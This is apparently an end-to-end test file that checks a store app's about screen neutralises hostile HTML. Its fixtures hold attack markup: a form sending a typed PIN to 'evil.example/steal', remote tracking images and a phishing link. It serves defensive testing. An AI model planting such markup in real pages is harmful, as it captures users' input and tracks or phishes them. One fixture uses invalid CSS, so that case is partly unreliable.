/*
 * Posts hostile HTML as the store's about content, opens that screen in the app, and checks that
 * nothing in it covers the page, takes typed input or loads from another host. One store and one
 * phone serve all cases, so each case posts its own content through showAbout before looking at
 * the page. The logs of requests and page errors are not reset between cases: the table cases
 * compare only the requests made since they began, while a page error from an earlier case still
 * fails a later one.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { launchPhone, startStoreForTest, type Phone, type TestStore } from './harness.ts'
import { openHome, TIMEOUT } from './steps.ts'

let store: TestStore
let phone: Phone
/** Every address the app's page asked for, from its first start on. */
const requested: string[] = []

beforeAll(async () => {
  store = await startStoreForTest()
  phone = await launchPhone()
  phone.page.on('request', (request) => void requested.push(request.url()))
})

// When beforeAll fails part way, phone or store is still undefined; the optional calls let the
// cleanup finish for whatever did start.
afterAll(async () => {
  await phone?.close()
  await store?.close()
})

/**
 * Replaces the about content, then reaches it the way a customer does. The heading put in front of
 * the markup shows that the new content is on screen, so callers can inspect the page as soon as
 * this resolves.
 */
async function showAbout(markup: string): Promise<void> {
  const response = await fetch(store.url + '/demo/content/AboutUs', {
    method: 'POST',
    headers: { 'content-type': 'application/json', 'x-demo-token': store.demoToken },
    body: JSON.stringify({ Description: '<h2>Hostile about page</h2>' + markup }),
  })
  // fetch also resolves on an HTTP error status, so without this check a refused post would leave
  // the previous content under test.
  expect(response.ok).toBe(true)
  await openHome(phone, store.url)
  await phone.page.locator('#about-button').click()
  await phone.page.getByRole('heading', { name: 'Hostile about page' }).waitFor(TIMEOUT)
}

describe('hostile store markup on the about screen stays inert', () => {
  it.each([
    [
      'a style block',
      '<style>#about-button, footer { display: none } body { visibility: hidden }</style>',
      'style',
    ],
    [
      'a fixed full-screen layer',
      '<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background-color: red">Cover</div>',
      '[style*="position"], [style*="z-index"], [style*="width"]',
    ],
    [
      'a form that sends what is typed elsewhere',
      '<form action="http://evil.example/steal" method="get"><input name="pin" autofocus><button>Send</button><select name="s"></select><textarea name="t"></textarea></form>',
      'form, input, select, textarea, button',
    ],
    [
      'remote images',
      '<img src="http://evil.example/pixel.png"><img src="/logo.png" srcset="//evil.example/2x.png 2x"><table background="http://evil.example/bg.png"><tr><td>x</td></tr></table><p style="color: red; background-color: url(http://evil.example/bg2.png)">x</p>',
      'img[src*="evil"], [srcset], [background]',
    ],
    [
      'a layer lifted over the page',
      '<div popover="manual" id="pop">Popover</div><dialog open>Dialog</dialog>',
      '[popover], dialog',
    ],
    // Nothing to take out: the app's own classes must not lift the markup over the screen.
    [
      "the app's own overlay classes",
      '<div class="dialog-backdrop">Backdrop</div><nav class="tabstrip">Bar</nav>',
      null,
    ],
  ])('%s', async (_name, markup, leftovers: string | null) => {
    // The log spans the whole run; with 40 addresses in it at this point, the check below starts
    // at index 40.
    const from = requested.length
    await showAbout(markup)
    const about = phone.page.locator('.about-content')
    // The search stays inside the about content, because the app has buttons and styles of its
    // own. count() does not wait, so it relies on showAbout having seen the heading.
    if (leftovers) expect(await about.locator(leftovers).count()).toBe(0)
    // The layout stands: the tab bar is there, and a tab still takes a tap.
    expect(await phone.page.locator('#about-button').isVisible()).toBe(true)
    // Had the form survived with its field focused, Enter would submit it and its address would
    // turn up in the request log.
    await phone.page.keyboard.press('Enter')
    // A click waits until the element itself would receive it, so a layer over the tab bar makes
    // this time out, which isVisible alone would not notice.
    await phone.page.locator('#dvspecial').click({ timeout: 5000 })
    await phone.page.getByRole('heading', { name: 'Winter warmers' }).waitFor(TIMEOUT)
    // The host includes the port. The store's own /logo.png passes, whereas //evil.example/2x.png
    // would resolve to another host and fail; data: addresses have no host and are skipped.
    const host = new URL(store.url).host
    expect(
      requested.slice(from).filter((url) => !url.startsWith('data:') && new URL(url).host !== host),
    ).toEqual([])
    expect(phone.pageErrors).toEqual([])
  })

  it('a link opens a tab of its own and leaves the app where it was', async () => {
    await showAbout('<a id="away" href="http://evil.example/phish" target="_top">Win a prize</a>')
    const link = phone.page.locator('#away')
    expect(await link.getAttribute('target')).toBe('_blank')
    expect(await link.getAttribute('rel')).toBe('noopener noreferrer')
    const appAddress = phone.page.url()
    // The wait for the new page starts before the click, since a tab that opened first would be
    // missed.
    const [tab] = await Promise.all([phone.context.waitForEvent('page'), link.click()])
    // The new tab cannot reach back to the app's window.
    expect(await tab.evaluate(() => window.opener)).toBeNull()
    await tab.close()
    expect(phone.page.url()).toBe(appAddress)
    await phone.page.getByRole('heading', { name: 'Hostile about page' }).waitFor(TIMEOUT)
  })
})
